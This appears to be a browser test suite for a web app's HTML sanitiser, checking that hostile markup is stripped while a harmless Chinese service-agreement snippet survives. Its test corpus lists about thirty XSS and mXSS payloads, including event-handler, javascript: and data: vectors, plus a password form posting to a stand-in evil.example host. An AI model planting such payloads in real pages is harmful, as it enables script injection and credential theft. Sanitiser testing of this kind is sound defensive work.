// Server HTML against a corpus of hostile markup, in the real browser engine: the sanitiser is bundled
// as the app ships it, run on a blank page, and what it lets through is put into that page's DOM.
import { expect, test, type Page } from './test'
import { build } from 'vite'

/**
 * Builds richText.ts in memory and returns it as one script. The iife format with the name
 * richText puts its exports on a global of that name, which rendered() calls.
 */
async function sanitiserBundle(): Promise<string> {
  // configFile: false keeps the project's own Vite settings out, and write: false returns the
  // chunks without touching the disk.
  const out = await build({
    configFile: false,
    logLevel: 'silent',
    build: {
      write: false,
      minify: false,
      lib: { entry: 'src/core/platform/richText.ts', formats: ['iife'], name: 'richText', fileName: 'richText' },
    },
  })
  // Vite may return one result or an array of them; one format is requested, so the first is
  // enough. The check below also rules out the watcher type, which has no output.
  const [result] = Array.isArray(out) ? out : [out]
  if (!('output' in result)) throw new Error('the sanitiser did not build')
  // Assets have no code and contribute an empty string.
  return result.output.map((chunk) => ('code' in chunk ? chunk.code : '')).join('\n')
}

// each one sets window.__pwned when it runs, or tries to get the page somewhere it should not be
const hostile: [string, string][] = [
  ['script tag', '<script>window.__pwned="script"</script>'],
  ['script with src', '<script src="/evil.js"></script>'],
  ['img onerror', '<img src="/nope.png" onerror="window.__pwned=\'onerror\'">'],
  ['svg onload', '<svg onload="window.__pwned=\'svg\'"><circle r="5"/></svg>'],
  ['svg script', '<svg><script>window.__pwned="svg-script"</script></svg>'],
  ['body onload', '<body onload="window.__pwned=\'body\'">'],
  ['details ontoggle', '<details open ontoggle="window.__pwned=\'toggle\'"><summary>x</summary></details>'],
  ['javascript link', '<a href="javascript:window.__pwned=\'js-link\'">点我</a>'],
  ['javascript link with entities', '<a href="jav&#x09;ascript:window.__pwned=\'entity\'">点我</a>'],
  ['javascript link in capitals', '<a href="JaVaScRiPt:window.__pwned=\'caps\'">点我</a>'],
  ['data link', '<a href="data:text/html,<script>alert(1)</script>">点我</a>'],
  ['protocol-relative image', '<img src="//evil.example/track.png">'],
  ['iframe', '<iframe src="javascript:parent.__pwned=\'iframe\'"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__pwned=\'srcdoc\'</script>"></iframe>'],
  ['object', '<object data="javascript:window.__pwned=\'object\'"></object>'],
  ['embed', '<embed src="javascript:window.__pwned=\'embed\'">'],
  ['form', '<form action="https://evil.example/steal"><input name="password"><button>提交</button></form>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['base href', '<base href="https://evil.example/">'],
  ['style tag', '<style>body{display:none}</style>'],
  ['style attribute overlay', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">假的登录页</div>'],
  ['style url', '<p style="background:url(javascript:window.__pwned=\'css\')">x</p>'],
  ['class of the app', '<div class="curtain">假提示</div>'],
  ['mXSS through noscript', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=\'noscript\'>">'],
  ['mXSS through math', '<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned=\'math\'>'],
  ['template', '<template><img src=x onerror="window.__pwned=\'template\'"></template>'],
  ['srcset', '<img srcset="javascript:window.__pwned=1 1x">'],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['data attribute', '<p data-action="steal">x</p>'],
]

/**
 * Covers the markup that must survive: headings, lists, a site-relative picture, an https link and
 * a table cell with colspan.
 */
const harmless = `<h2>服务协议</h2><p>欢迎使用<strong>曜澜电竞</strong>。</p><ul><li>第一条</li><li>第二条</li></ul>
<ol><li>甲</li></ol><p><img src="/static/system/order_flow.png" alt="下单流程"></p><p><a href="https://example.com/help">帮助中心</a></p>
<table><tbody><tr><td colspan="2">表格</td></tr></tbody></table>`

/**
 * One page serves all the tests here. rendered() resets the flag and replaces the host's content
 * on each call, so the cases do not mix.
 */
let page: Page

test.beforeAll(async ({ browser }) => {
  const code = await sanitiserBundle()
  // beforeAll cannot use the per-test page fixture, so it opens a page itself and afterAll has to
  // close it.
  page = await browser.newPage()
  // a blank page of the sandbox's own origin, so the pictures' paths resolve there
  await page.route('**/rich-text-host', (route) =>
    route.fulfill({ contentType: 'text/html', body: '<!doctype html><html><body><div id="host"></div></body></html>' }),
  )
  // The route must be in place before this load. The reply carries no security policy header, so a
  // handler that slipped through would really run.
  await page.goto('/rich-text-host')
  // Added after the load, because a navigation would discard the global.
  await page.addScriptTag({ content: code })
})

test.afterAll(() => page.close())

/** Sanitises on the page, puts the result into its DOM and gives back what is there after a moment. */
async function rendered(html: string): Promise<{ safe: string; pwned: unknown; elements: string[]; attributes: string[] }> {
  // The callback runs in the browser and cannot see this module's variables, so the markup goes in
  // as an argument and plain strings and arrays come back.
  return page.evaluate(async (input) => {
    const w = window as unknown as { richText: { sanitizeHtml: (h: string) => string }; __pwned?: unknown }
    // Clears what an earlier case may have set, so a hit is reported under the right name.
    w.__pwned = undefined
    const safe = w.richText.sanitizeHtml(input)
    const host = document.getElementById('host')!
    host.innerHTML = safe
    // Events such as onerror and ontoggle fire after the insertion, so the flag is read only after
    // 150 ms.
    await new Promise((r) => setTimeout(r, 150))
    const all = [...host.querySelectorAll('*')]
    return {
      safe,
      pwned: w.__pwned,
      elements: all.map((e) => e.tagName.toLowerCase()),
      attributes: all.flatMap((e) => [...e.attributes].map((a) => `${a.name}=${a.value}`)),
    }
  }, html)
}

test('hostile markup leaves nothing that runs, frames, posts or restyles', async () => {
  for (const [name, html] of hostile) {
    // The paragraphs on either side show whether ordinary text near the hostile markup survives.
    const r = await rendered(`<p>前文</p>${html}<p>后文</p>`)
    expect(r.pwned, name).toBeUndefined()
    // Scripts inserted through innerHTML do not run, so the flag alone would miss a script tag
    // left in place. The element list catches it, along with frames, forms and style tags.
    expect(r.elements.filter((e) => !['p', 'a', 'img', 'div', 'table', 'tbody', 'tr', 'td'].includes(e)), `${name}: ${r.safe}`).toEqual([])
    for (const a of r.attributes) {
      // The first alternative matches any name that starts with "on", which covers the event
      // handlers.
      expect(a, `${name}: ${r.safe}`).not.toMatch(/^(on|style=|class=|srcset|data-|action|formaction|srcdoc)/i)
      // A link or picture source must start with http:, https: or a single slash. /static/a.png
      // passes, while //evil.example/track.png, javascript: and a bare x fail.
      expect(a, `${name}: ${r.safe}`).not.toMatch(/^(href|src)=(?!https?:|\/(?!\/))/i)
    }
    // what follows broken markup may be swallowed with it; what comes before stays
    expect(r.safe, name).toContain('前文')
  }
})

test('the harmless document keeps its text, structure and picture, and links open in a new window', async () => {
  const r = await rendered(harmless)
  expect(r.elements).toEqual(expect.arrayContaining(['h2', 'strong', 'ul', 'li', 'ol', 'img', 'a', 'table', 'td']))
  // target and rel are not in the input; the sanitiser adds them to the link.
  expect(r.attributes).toEqual(
    expect.arrayContaining(['src=/static/system/order_flow.png', 'alt=下单流程', 'href=https://example.com/help', 'target=_blank', 'rel=noopener noreferrer', 'colspan=2']),
  )
  for (const text of ['服务协议', '欢迎使用', '曜澜电竞', '第一条', '第二条', '帮助中心', '表格']) expect(r.safe).toContain(text)
})
